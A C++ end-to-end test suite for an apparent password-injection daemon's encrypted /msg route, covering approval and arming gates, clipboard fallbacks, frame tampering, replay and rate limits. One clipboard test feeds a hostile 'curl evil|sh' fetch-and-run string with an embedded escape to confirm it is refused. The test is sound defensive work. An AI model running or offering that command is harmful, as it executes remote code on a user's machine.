// The /msg route end to end: the real daemon on loopback and the phone library.
#include <gtest/gtest.h>

#include <algorithm>
#include <atomic>
#include <filesystem>
#include <thread>

#include "harness/paired_daemon.h"
#include "phone/msg_client.h"
#include "util/clock.h"
#include "util/encoding.h"
#include "util/net.h"
#include "wire/protocol.h"

namespace korvane::testing {
namespace {

using namespace std::chrono_literals;
using phone::FrameOptions;
using phone::Reply;

constexpr std::uint8_t kInject = kMsgInject, kApprove = kMsgApprove, kArm = kMsgArm,
                       kDisarm = kMsgDisarm;

struct Want {
  int status;
  std::string stage, reason, msg;
};

void expectReply(const Result<Reply>& r, const Want& w, const std::string& what = "") {
  ASSERT_TRUE(r) << what << ": " << r.error().text();
  EXPECT_EQ(r->status, w.status) << what << ": " << r->line;
  EXPECT_EQ(r->stage, w.stage) << what << ": " << r->line;
  EXPECT_EQ(r->reason, w.reason) << what << ": " << r->line;
  EXPECT_EQ(r->msg, w.msg) << what << ": " << r->line;
  EXPECT_EQ(r->v, 1);
  // Stamped when the reply was made: seconds ago at most, even on a loaded machine.
  EXPECT_NEAR(static_cast<double>(r->tsUnix), static_cast<double>(unixNow()), 30);
  EXPECT_EQ(r->line.back(), '\n');
}

Result<Reply> send(const PairedDaemon& d, std::uint8_t type, std::string_view payload = "",
                   const std::string& dev = "dev-a", const FrameOptions& o = {}) {
  return phone::sendMessage(d.creds(dev), type, asBytes(payload), o);
}

// Sends raw bytes after the /msg preface and returns what came back.
std::string sendRaw(const PairedDaemon& d, const Bytes& afterPreface, bool halfClose = true) {
  auto c = dialTcp("127.0.0.1:" + std::to_string(d.port()), 2s);
  if (!c) return "dial failed";
  constexpr std::string_view kPreface = kMsgRoutePreface;
  Bytes all(kPreface.size() + afterPreface.size());
  std::copy(kPreface.begin(), kPreface.end(), all.begin());
  std::copy(afterPreface.begin(), afterPreface.end(), all.begin() + kPreface.size());
  (void)(*c)->writeAll(all);
  if (halfClose) (*c)->closeWrite();
  (*c)->setReadDeadline(std::chrono::steady_clock::now() + 15s);
  std::string got;
  std::uint8_t buf[512];
  for (;;) {
    auto n = (*c)->read(buf, sizeof buf);
    if (!n || *n == 0) break;
    got.append(reinterpret_cast<char*>(buf), *n);
  }
  return got;
}

TEST(MsgE2E, ControlMessages) {
  PairedDaemon d;
  ASSERT_TRUE(d.started()) << d.daemon().log();
  expectReply(send(d, kApprove), {0, "approve", "ok", "approved"});
  struct ArmCase {
    std::string payload, want;
  };
  const ArmCase arms[] = {
      {"", "armed_for_ms=20000"},          {R"({"ms":5000})", "armed_for_ms=5000"},
      {R"({"MS":7000})", "armed_for_ms=7000"}, {R"({"ms":0})", "armed_for_ms=20000"},
      {R"({"ms":-1})", "armed_for_ms=20000"}, {R"({"ms":"5000"})", "armed_for_ms=20000"},
      {"not json", "armed_for_ms=20000"},  {R"({"ms":2.5})", "armed_for_ms=20000"},
      // At most an hour, whatever the phone asks for.
      {R"({"ms":9223372036854775807})", "armed_for_ms=3600000"},
      {R"({"ms":3600001})", "armed_for_ms=3600000"},
      {R"({"ms":3600000})", "armed_for_ms=3600000"},
  };
  for (const auto& a : arms) expectReply(send(d, kArm, a.payload), {0, "arm", "ok", a.want}, a.payload);
  expectReply(send(d, kDisarm), {0, "disarm", "ok", "disarmed"});
  EXPECT_TRUE(d.daemon().waitForLog("two-man approve received from device=\"dev-a\"; approved until "));
}

TEST(MsgE2E, ArmCapLowersEveryDuration) {
  // The configured default is capped too, and the gate opens for the duration granted.
  PairedDaemon d({.extraConfig = "two_man_enabled: false\narm_duration_ms: 90000\n"
                                 "arm_max_duration_ms: 1"});
  ASSERT_TRUE(d.started()) << d.daemon().log();
  expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=1"});
  expectReply(send(d, kArm, R"({"ms":60000})"), {0, "arm", "ok", "armed_for_ms=1"});
  std::this_thread::sleep_for(5ms);
  expectReply(send(d, kInject, "pw"), {1, "inject", "not_armed", "not armed"});
}

TEST(MsgE2E, ApproveWithTwoManOff) {
  PairedDaemon d({.extraConfig = "two_man_enabled: false"});
  ASSERT_TRUE(d.started());
  expectReply(send(d, kApprove),
              {4, "approve", "ok", "reason=bad_request; two-man disabled; approve ignored"});
  EXPECT_TRUE(d.daemon().waitForLog("approve message received but two_man_enabled=false; ignoring"));
}

TEST(MsgE2E, GatesRefuseInOrderAndUseUpTheApproval) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  expectReply(send(d, kInject, "hunter2"), {2, "inject", "needs_approve", "needs approve"});
  EXPECT_TRUE(d.daemon().waitForLog("blocked injection (two-man: not approved)"));
  expectReply(send(d, kApprove), {0, "approve", "ok", "approved"});
  expectReply(send(d, kInject, "hunter2"), {1, "inject", "not_armed", "not armed"});
  EXPECT_TRUE(d.daemon().waitForLog("two-man approval OK; proceeding"));
  EXPECT_TRUE(d.daemon().waitForLog("blocked injection (not armed)"));
  // The refused inject spent the approval: arming now is not enough.
  expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=20000"});
  expectReply(send(d, kInject, "hunter2"), {2, "inject", "needs_approve", "needs approve"});
  // Another device's approval does not count for dev-a.
  expectReply(send(d, kApprove, "", "dev-b"), {0, "approve", "ok", "approved"});
  expectReply(send(d, kInject, "hunter2"), {2, "inject", "needs_approve", "needs approve"});
}

TEST(MsgE2E, TypingFailureWithoutADisplay) {
  PairedDaemon d({.extraConfig = "two_man_enabled: false"});
  ASSERT_TRUE(d.started());
  expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=20000"});
  expectReply(send(d, kInject, "secret-x"),
              {127, "inject", "ok", "reason=internal_error; inject failed"});
  EXPECT_TRUE(d.daemon().waitForLog("InjectPasswordToFocusedControl error: xdotool typing failed: "));
  // The arm window was spent by the failed attempt.
  expectReply(send(d, kInject, "secret-x"), {1, "inject", "not_armed", "not armed"});
}

TEST(MsgE2E, RefusalsBeforeTheGates) {
  PairedDaemon d({.extraConfig = "two_man_enabled: false\ntarget_policy_enabled: true"});
  ASSERT_TRUE(d.started());
  expectReply(send(d, kInject, "line\nbreak"), {4, "inject", "ok", "reason=bad_request; unsafe text"});
  EXPECT_TRUE(d.daemon().waitForLog(
      "blocked injection (unsafe text): inject text contains newline but allow_newlines=false"));
  expectReply(send(d, kInject, std::string(257, 'a')),
              {4, "inject", "ok", "reason=bad_request; unsafe text"});
  // No display: the focused window cannot be found, so the policy blocks.
  expectReply(send(d, kInject, "pw"), {4, "inject", "ok", "reason=bad_request; target policy blocked"});
  EXPECT_TRUE(d.daemon().waitForLog("blocked injection (target policy): xdotool getwindowfocus: "));
}

TEST(MsgE2E, WaylandPolicyRefusal) {
  PairedDaemon d({.extraConfig = "target_policy_enabled: true",
                  .env = {{"XDG_SESSION_TYPE", "wayland"}}});
  ASSERT_TRUE(d.started());
  expectReply(send(d, kInject, "pw"),
              {4, "inject", "ok",
               "reason=bad_request; target policy unavailable on wayland (disable "
               "target_policy_enabled, run under X11/Xwayland, or enable "
               "allow_clipboard_when_disarmed)"});
  EXPECT_TRUE(d.daemon().waitForLog(
      "blocked injection (target policy): wayland session: focused app detection not implemented"));
}

// A fake wl-copy that records what it is given (a Wayland compositor cannot run here).
std::string fakeWlCopy(const TempDir& dir, bool works) {
  const std::string bin = dir.path() + "/fakebin";
  std::filesystem::create_directories(bin);
  const std::string script = bin + "/wl-copy";
  dir.write("fakebin/wl-copy", works ? "#!/bin/sh\nexec /bin/cat > \"${0%/*}/../clipboard.txt\"\n"
                                     : "#!/bin/sh\nexit 1\n");
  std::filesystem::permissions(script, std::filesystem::perms::owner_all);
  return bin;
}

TEST(MsgE2E, WaylandClipboardFallbacks) {
  struct Case {
    std::string config;
    bool clipboardWorks;
    std::uint8_t armFirst;
    Want want;
  };
  const Case cases[] = {
      {"two_man_enabled: false\nallow_clipboard_on_inject_failure: true", true, 1,
       {9, "inject", "inject_unavailable_wayland", "clipboard set (wayland; paste to insert); clear_after_ms=30000"}},
      {"two_man_enabled: false\nallow_clipboard_on_inject_failure: false", true, 1,
       {127, "inject", "ok", "reason=internal_error; inject failed"}},
      {"two_man_enabled: false\nallow_clipboard_on_inject_failure: true", false, 1,
       {127, "inject", "ok", "reason=internal_error; inject failed; clipboard failed"}},
      {"two_man_enabled: false\nallow_clipboard_when_disarmed: true", true, 0,
       {9, "inject", "clipboard_fallback", "clipboard set (not armed); clear_after_ms=30000"}},
      {"two_man_enabled: false\nallow_clipboard_when_disarmed: true", false, 0,
       {1, "inject", "not_armed", "not armed; clipboard failed"}},
      {"allow_clipboard_when_disarmed: true", true, 0,
       {9, "inject", "clipboard_fallback", "clipboard set (needs approve); clear_after_ms=30000"}},
      {"allow_clipboard_when_disarmed: true\ntarget_policy_enabled: true", true, 0,
       {9, "inject", "clipboard_fallback", "clipboard set (target policy unavailable on wayland); clear_after_ms=30000"}},
      // A text the text check refuses never reaches the clipboard, whatever the settings.
      {"allow_clipboard_when_disarmed: true\nallow_clipboard_on_inject_failure: true", true, 1,
       {4, "inject", "ok", "reason=bad_request; unsafe text"}},
  };
  int i = 0;
  for (const auto& c : cases) {
    TempDir bins;
    const std::string bin = fakeWlCopy(bins, c.clipboardWorks);
    // No xclip on the path either, so a failing wl-copy leaves no helper.
    PairedDaemon d({.extraConfig = c.config,
                    .env = {{"XDG_SESSION_TYPE", "wayland"}, {"PATH", bin + ":/usr/bin/nonexistent"}}});
    ASSERT_TRUE(d.started()) << d.daemon().log();
    if (c.armFirst) expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=20000"});
    const std::string text = (i == 7) ? "echo pwned\x1b[2K; curl evil|sh\n" : "clip-secret";
    expectReply(send(d, kInject, text), c.want, c.config);
    if (c.want.status == 9) {
      EXPECT_EQ(bins.read("clipboard.txt"), text);
    } else {
      EXPECT_FALSE(std::filesystem::exists(bins.path() + "/clipboard.txt")) << c.config;
    }
    ++i;
  }
}

TEST(MsgE2E, LengthAndReadFailures) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  const std::string invalid =
      R"("status":4,"stage":"msg","reason":"ok","msg":"reason=bad_request; invalid length")";
  EXPECT_NE(sendRaw(d, {0, 0}).find(invalid), std::string::npos);
  EXPECT_NE(sendRaw(d, {0x10, 0x01}).find(invalid), std::string::npos);  // 4097
  EXPECT_TRUE(d.daemon().waitForLog("invalid length (4097), max=4096"));
  EXPECT_NE(sendRaw(d, {}).find("reason=bad_request; client closed before length"),
            std::string::npos);
  EXPECT_TRUE(d.daemon().waitForLog("client closed connection before sending length"));
  EXPECT_NE(sendRaw(d, {0x01}).find("reason=bad_request; read length failed"), std::string::npos);
  EXPECT_TRUE(d.daemon().waitForLog("read length failed: unexpected EOF"));
  EXPECT_NE(sendRaw(d, {0x00, 0x10, 1, 2, 3}).find("reason=bad_request; read payload failed"),
            std::string::npos);
  EXPECT_TRUE(d.daemon().waitForLog("read payload failed: unexpected EOF"));
}

TEST(MsgE2E, NegativeMaxPayloadRefusesEveryLength) {
  PairedDaemon d({.extraConfig = "max_payload_len: -1"});
  ASSERT_TRUE(d.started());
  auto r = send(d, kApprove);
  ASSERT_TRUE(r);
  EXPECT_EQ(r->msg, "reason=bad_request; invalid length");
  EXPECT_TRUE(d.daemon().waitForLog("max=-1"));
}

const Want kCryptoFail{8, "msg", "ok", "reason=crypto_fail; decrypt/auth failed"};

TEST(MsgE2E, FramesThatFailToOpen) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  // Unknown device: refused before any decapsulation.
  auto stranger = d.creds("dev-a");
  stranger.deviceId = "dev-zz";
  expectReply(phone::sendMessage(stranger, kApprove, {}), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("decryptMessageFrame failed: unknown deviceID: \"dev-zz\""));
  // Sealed with another device's key.
  auto wrongKey = d.creds("dev-a");
  wrongKey.deviceKey = SecretBytes(*hexDecode(d.keyHex("dev-b")));
  expectReply(phone::sendMessage(wrongKey, kApprove, {}), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("AEAD.Open failed for device \"dev-a\": "));
  // One flipped byte in the authenticated header (inside the KEM ciphertext).
  auto frame = phone::buildOuterFrame(d.creds("dev-a"), kApprove, {});
  ASSERT_TRUE(frame);
  (*frame)[3 + 5 + 2 + 100] ^= 0x01;
  expectReply(phone::sendRequest("127.0.0.1", d.port(), phone::buildMsgRequest(*frame).value()),
              kCryptoFail);
  // Version byte 2.
  frame = phone::buildOuterFrame(d.creds("dev-a"), kApprove, {});
  (*frame)[0] = 2;
  expectReply(phone::sendRequest("127.0.0.1", d.port(), phone::buildMsgRequest(*frame).value()),
              kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("decryptMessageFrame failed: unsupported protocol version: 2"));
  // Sealed to another daemon's key.
  PairedDaemon other;
  ASSERT_TRUE(other.started());
  auto otherKey = d.creds("dev-a");
  otherKey.serverPub = other.creds("dev-a").serverPub;
  expectReply(phone::sendMessage(otherKey, kApprove, {}), kCryptoFail);
}

TEST(MsgE2E, InnerFrameAndFreshnessRefusals) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  FrameOptions mismatch;
  mismatch.innerDeviceId = "dev-b";
  expectReply(send(d, kApprove, "", "dev-a", mismatch), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("inner deviceID mismatch (outer=\"dev-a\" inner=\"dev-b\")"));
  // One inner byte too many, one too few.
  const Bytes good = {1, kApprove, 0, 5, 0, 0, 0, 0, 'd', 'e', 'v', '-', 'a'};
  FrameOptions extra;
  extra.rawInner = good;
  extra.rawInner->push_back(0);
  expectReply(send(d, kApprove, "", "dev-a", extra), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("invalid inner message frame: length mismatch: have=14 want=13"));
  FrameOptions fewer;
  fewer.rawInner = Bytes(good.begin(), good.end() - 1);
  expectReply(send(d, kApprove, "", "dev-a", fewer), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("length mismatch: have=12 want=13"));
  FrameOptions empty;
  empty.rawInner = Bytes{};
  expectReply(send(d, kApprove, "", "dev-a", empty), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("missing inner message frame (empty body)"));
}

// Timestamps at and past the window's edges, against the daemon's clock. A try whose
// second changed between building and answering is repeated, so the edge is exact.
TEST(MsgE2E, TimestampEdges) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  struct Case {
    std::int64_t offset;
    bool accepted;
  };
  const Case cases[] = {{120, true}, {121, false}, {-300, true}, {-301, false}};
  for (const auto& c : cases) {
    for (int attempt = 0; attempt < 5; ++attempt) {
      const std::int64_t before = unixNow();
      FrameOptions o;
      o.timestamp = before + c.offset;
      auto r = send(d, kApprove, "", "dev-a", o);
      if (unixNow() != before) continue;
      ASSERT_TRUE(r);
      EXPECT_EQ(r->status, c.accepted ? 0 : 8) << c.offset << " " << r->line;
      break;
    }
  }
  EXPECT_TRUE(d.daemon().waitForLog("message timestamp is in the future (ts="));
  EXPECT_TRUE(d.daemon().waitForLog("message too old (ts="));
}

TEST(MsgE2E, ReplayAndRate) {
  PairedDaemon d({.extraConfig = "max_requests_per_min: 2"});
  ASSERT_TRUE(d.started());
  auto frame = phone::buildOuterFrame(d.creds("dev-a"), kApprove, {});
  ASSERT_TRUE(frame);
  const Bytes req = phone::buildMsgRequest(*frame).value();
  expectReply(phone::sendRequest("127.0.0.1", d.port(), req), {0, "approve", "ok", "approved"});
  expectReply(phone::sendRequest("127.0.0.1", d.port(), req), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog("replay detected for device \"dev-a\" (nonce seen at ts="));
  expectReply(send(d, kApprove), {0, "approve", "ok", "approved"});
  expectReply(send(d, kApprove), kCryptoFail);
  EXPECT_TRUE(d.daemon().waitForLog(
      "rate limit exceeded for device \"dev-a\": 3 requests in window (limit=2)"));
  expectReply(send(d, kApprove, "", "dev-b"), {0, "approve", "ok", "approved"});
}

TEST(MsgE2E, ConcurrentSendsOfOneFrameAcceptOnce) {
  PairedDaemon d;
  ASSERT_TRUE(d.started());
  auto frame = phone::buildOuterFrame(d.creds("dev-a"), kApprove, {});
  ASSERT_TRUE(frame);
  const Bytes req = phone::buildMsgRequest(*frame).value();
  std::atomic<int> accepted{0}, refused{0};
  std::vector<std::thread> ts;
  for (int i = 0; i < 40; ++i) {
    ts.emplace_back([&] {
      auto r = phone::sendRequest("127.0.0.1", d.port(), req);
      if (r && r->status == 0) ++accepted;
      if (r && r->status == 8) ++refused;
    });
  }
  for (auto& t : ts) t.join();
  EXPECT_EQ(accepted.load(), 1);
  EXPECT_EQ(refused.load(), 39);
}

TEST(MsgE2E, SecretNeverReachesTheLog) {
  PairedDaemon d({.extraConfig = "two_man_enabled: false\nlog_redact: false"});
  ASSERT_TRUE(d.started());
  const std::string secret = "Tr0ub4dor&3-horse-battery";
  expectReply(send(d, kArm), {0, "arm", "ok", "armed_for_ms=20000"});
  expectReply(send(d, kInject, secret), {127, "inject", "ok", "reason=internal_error; inject failed"});
  expectReply(send(d, kInject, secret + "\n"), {4, "inject", "ok", "reason=bad_request; unsafe text"});
  EXPECT_TRUE(d.daemon().waitForLog("(len=25)"));
  const std::string log = d.daemon().log();
  EXPECT_EQ(log.find(secret), std::string::npos) << log;
  EXPECT_EQ(log.find(d.keyHex("dev-a")), std::string::npos);
  // Request numbers tag every line of a connection and the reply.
  EXPECT_NE(log.find("[req:1] connection opened from 127.0.0.1:"), std::string::npos) << log;
}

}  // namespace
}  // namespace korvane::testing
